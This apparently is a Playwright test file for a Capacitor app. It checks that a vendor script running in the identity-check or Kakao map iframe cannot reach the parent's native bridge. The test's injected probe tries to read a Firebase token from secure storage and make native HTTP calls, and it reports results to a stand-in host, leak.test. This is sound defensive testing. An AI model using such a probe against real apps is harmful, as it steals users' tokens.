import type { Page } from '@playwright/test';
import { openIdentityCheck } from './gateway';
import { standInKakaoMap } from './kakaoMapSdk';
import { secureStorage } from './native/plugins/secureStorage';
import { expect, expectTopRoute, test } from './fixtures';

// A vendor's script in the gateway or map frame tries the ways a same-origin frame has into the
// app's native side, and reports what it got to a host of its own.
const LEAK = 'https://leak.test/';
const PROBE = `(function () {
  function report(what) { new Image().src = '${LEAK}?' + encodeURIComponent(what); }
  function tryCall(name, call) {
    try {
      Promise.resolve(call()).then(function (r) { report(name + ':' + JSON.stringify(r)); }, function () { report(name + ':refused'); });
    } catch (e) { report(name + ':unreachable'); }
  }
  tryCall('store', function () {
    return window.parent.Capacitor.nativePromise('SecureStorage', 'internalGetItem', { prefixedKey: 'capacitor-storage_firebaseToken' });
  });
  tryCall('http', function () {
    return window.parent.Capacitor.nativePromise('RawHttp', 'request', { url: '${LEAK}native', method: 'GET', headers: {}, connectTimeout: 1000, readTimeout: 1000 });
  });
  tryCall('ownBridge', function () {
    return window.Capacitor.nativePromise('SecureStorage', 'internalGetItem', { prefixedKey: 'capacitor-storage_firebaseToken' });
  });
  tryCall('storage', function () { return window.parent.localStorage.length; });
})();`;

async function watchLeaks(page: Page): Promise<string[]> {
  const reports: string[] = [];
  await page.route(`${LEAK}**`, (route) => {
    const url = new URL(route.request().url());
    reports.push(url.search ? decodeURIComponent(url.search.slice(1)) : url.pathname);
    return route.fulfill({ status: 204 });
  });
  return reports;
}

async function expectNothingReached(reports: string[], native: { callsTo(plugin: string): unknown[] }) {
  // A frame's own bridge call is never answered (MessageHandler takes the main frame's only).
  await expect.poll(() => reports.filter((r) => /^(store|http|storage):/.test(r)).length).toBe(3);
  expect(reports.join('\n')).not.toContain('push-secret');
  expect(reports.filter((r) => !r.endsWith(':unreachable') && !r.endsWith(':refused'))).toEqual([]);
  expect(native.callsTo('RawHttp').filter((c) => JSON.stringify(c).includes('leak.test'))).toEqual([]);
}

test.describe('a vendor script in a frame', () => {
  test.use({ nativeVariants: { KakaoLogin: 'unverifiedUser' } });

  test('in the gateway frame reaches neither the secure store nor native HTTP', async ({ page, native, request }) => {
    native.plugin(secureStorage).put('firebaseToken', 'push-secret');
    const reports = await watchLeaks(page);
    await openIdentityCheck(page, request, 'nothing', PROBE);
    await expectNothingReached(reports, native);
  });

  test('in the map frame reaches neither, and the map still draws its pins', async ({ page, native }) => {
    native.plugin(secureStorage).put('firebaseToken', 'push-secret');
    const reports = await watchLeaks(page);
    await standInKakaoMap(page, PROBE);
    await page.goto('/');
    await page.getByRole('button', { name: '카카오 로그인' }).click();
    await expectTopRoute(page, '/intersection');
    await page.getByRole('tab', { name: '지도' }).click();
    const pins = page.frameLocator('iframe[title="지도"]').getByRole('button', { name: /^pin / });
    await expect(pins.first()).toBeVisible();
    await pins.nth(1).dispatchEvent('click');
    await expect(page.locator('.card-carousel')).toBeVisible();
    await expectNothingReached(reports, native);
  });
});
